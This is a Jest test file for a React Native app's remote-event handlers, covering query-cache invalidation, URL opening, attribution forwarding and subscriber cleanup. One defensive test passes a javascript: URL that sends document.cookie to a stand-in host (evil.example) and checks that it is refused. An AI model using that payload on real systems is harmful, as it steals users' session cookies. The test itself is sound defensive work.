import { QueryObserver, type QueryKey } from '@tanstack/react-query';
import { waitFor } from '@testing-library/react-native';
import { Linking } from 'react-native';

import { queryClient } from '@/app/api/queryClient';
import * as attribution from '@/app/attribution/appsFlyer';
import * as links from '@/app/links/openUrl';
import { logger } from '@/app/logging/logger';

import { eventBus } from './eventBus';
import { handleRemoteEvent } from './handleRemoteEvent';
import { initSubscribers, removeSubscribers } from './subscribers';

const send = (event: string, payload: unknown) =>
  handleRemoteEvent({ data: { event, payload: JSON.stringify(payload) } });

beforeEach(() => initSubscribers());
afterEach(() => {
  removeSubscribers();
  jest.restoreAllMocks();
});

describe('content-invalidated', () => {
  let unsubscribers: (() => void)[] = [];
  afterEach(() => {
    unsubscribers.forEach((unsubscribe) => unsubscribe());
    unsubscribers = [];
  });

  /** A query a mounted screen would hold; only invalidation makes it fetch again. */
  function inUse(queryKey: QueryKey) {
    const queryFn = jest.fn(async () => 'data');
    const observer = new QueryObserver(queryClient, { queryKey, queryFn, staleTime: Infinity });
    unsubscribers.push(observer.subscribe(() => undefined));
    return queryFn;
  }
  const invalidated = (queryKey: QueryKey) => queryClient.getQueryState(queryKey)?.isInvalidated;

  async function cacheWithHomeBondsAndProfile() {
    const fetches = {
      home: inUse(['home']),
      bondsOverview: inUse(['bonds', 'overview']),
      bondDetail: inUse(['bonds', 'detail', 'b-1']),
      profile: inUse(['profile', 'header']),
    };
    // Cached but not on screen: marked stale, not refetched.
    await queryClient.prefetchQuery({ queryKey: ['bonds', 'edit', 'b-1'], queryFn: () => 'x' });
    await waitFor(() => Object.values(fetches).forEach((f) => expect(f).toHaveBeenCalledTimes(1)));
    return fetches;
  }

  it('refetches the listed keys and everything under them, all started at once', async () => {
    const fetches = await cacheWithHomeBondsAndProfile();
    const invalidate = jest.spyOn(queryClient, 'invalidateQueries');
    const debug = jest.spyOn(logger, 'debug');

    send('content-invalidated', [['home'], ['bonds']]);

    expect(invalidate.mock.calls).toEqual([[{ queryKey: ['home'] }], [{ queryKey: ['bonds'] }]]);
    expect(debug).toHaveBeenCalledWith('Invalidate queries via event', ['home']);
    expect(debug).toHaveBeenCalledWith('Invalidate queries via event', ['bonds']);
    await waitFor(() => {
      expect(fetches.home).toHaveBeenCalledTimes(2);
      expect(fetches.bondsOverview).toHaveBeenCalledTimes(2);
      expect(fetches.bondDetail).toHaveBeenCalledTimes(2);
    });
    expect(fetches.profile).toHaveBeenCalledTimes(1);
    expect(invalidated(['bonds', 'edit', 'b-1'])).toBe(true);
    expect(invalidated(['profile', 'header'])).toBe(false);
  });

  it('refetches every query for an empty key', async () => {
    const fetches = await cacheWithHomeBondsAndProfile();
    send('content-invalidated', [[]]);
    await waitFor(() => Object.values(fetches).forEach((f) => expect(f).toHaveBeenCalledTimes(2)));
    expect(invalidated(['bonds', 'edit', 'b-1'])).toBe(true);
  });

  it('invalidates nothing when the list holds null', async () => {
    jest.spyOn(logger, 'error').mockImplementation(() => undefined);
    await cacheWithHomeBondsAndProfile();
    send('content-invalidated', [['home'], null]);
    expect(
      queryClient
        .getQueryCache()
        .getAll()
        .filter((q) => q.state.isInvalidated),
    ).toEqual([]);
    expect(logger.error).toHaveBeenCalledTimes(1);
  });
});

describe('url-requested', () => {
  it('opens the URL', () => {
    const openUrl = jest.spyOn(links, 'openUrl').mockResolvedValue();
    send('url-requested', { url: 'nuvyx://bonds/details?bondId=b-1' });
    expect(openUrl).toHaveBeenCalledWith('nuvyx://bonds/details?bondId=b-1');
  });

  it('opens nothing for a script URL', async () => {
    jest.mocked(Linking.openURL).mockClear();
    const error = jest.spyOn(logger, 'error').mockImplementation(() => undefined);
    send('url-requested', { url: 'javascript:fetch("//evil.example/"+document.cookie)' });
    await waitFor(() =>
      expect(error).toHaveBeenCalledWith(
        expect.stringMatching(/^Failed to open URL: javascript:/),
        expect.any(Error),
      ),
    );
    expect(Linking.openURL).not.toHaveBeenCalled();
  });
});

describe('appsflyer-event', () => {
  it.each([
    ['with values', { name: 'af_purchase', values: { plan: 'year' } }, { plan: 'year' }],
    ['without values, as an empty map', { name: 'af_login' }, {}],
  ])('is forwarded to attribution %s', (_case, payload, values) => {
    const trackEvent = jest.spyOn(attribution, 'trackEvent').mockResolvedValue();
    send('appsflyer-event', payload);
    expect(trackEvent).toHaveBeenCalledWith(payload.name, values);
  });
});

describe('removeSubscribers', () => {
  it('removes every handler, screens’ handlers included', () => {
    const info = jest.spyOn(logger, 'info');
    const screenHandler = jest.fn();
    eventBus.on('chatbot-typing', screenHandler);

    removeSubscribers();
    send('sample', { some_param: 'gone' });
    send('chatbot-typing', { chatbotId: '3f2a7c1e-8b4d-4e6f-9a0b-1c2d3e4f5a6b' });

    expect(info).not.toHaveBeenCalled();
    expect(screenHandler).not.toHaveBeenCalled();
  });
});
